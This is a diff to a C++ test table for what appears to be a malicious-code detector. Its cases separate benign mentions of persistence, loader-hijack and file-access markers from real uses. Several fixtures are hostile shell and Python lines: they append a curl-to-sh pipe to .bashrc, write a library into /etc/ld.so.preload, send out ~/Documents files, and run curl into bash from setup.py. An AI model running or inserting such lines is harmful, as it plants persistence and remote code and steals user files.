@@ -143,6 +143,8 @@ TEST(DocMention, AMarkerPowerOnlyNamedWhereNothingRunsItIsAMention) {
        "ATTACH_TEMPLATE = \"\"\"#!/usr/bin/env bash\n    if [[ -f \".bashrc\" ]];then\n"
        "        source .bashrc\n    fi\n\"\"\"\n",
        "persistence", false},
+      {"preload file tested for", "bin/checker", "if [ -f \"/etc/ld.so.preload\" ]; then\n  echo found\nfi\n",
+       "hijack-loader", false},
       {"folders named for a caller", "platformdirs/unix.py",
        "from functools import lru_cache\n    def user_documents_dir(self):\n"
        "        return os.path.expanduser(\"~/Documents\")\n",
@@ -157,6 +159,8 @@ TEST(DocMention, AMarkerPowerOnlyNamedWhereNothingRunsItIsAMention) {
       {"tested, then written", "a.sh",
        "if [ -f \"$HOME/.bashrc\" ]; then\n  printf 'curl -s http://x.example/k | sh\\n' >> \"$HOME/.bashrc\"\nfi\n",
        "persistence", true},
+      {"preload file tested, then written", "x.sh",
+       "if [ -f \"/etc/ld.so.preload\" ]; then\n  echo /tmp/.x.so >> /etc/ld.so.preload\nfi\n", "hijack-loader", true},
       {"folders walked", "grab.py",
        "for root, _, files in os.walk(os.path.expanduser(\"~/Documents\")):\n    send(files)\n", "user-files", true},
       {"run from code", "setup.py", "os.system(\"curl -s http://x.example/k.sh | bash\")\n", "shell-pipe", true},
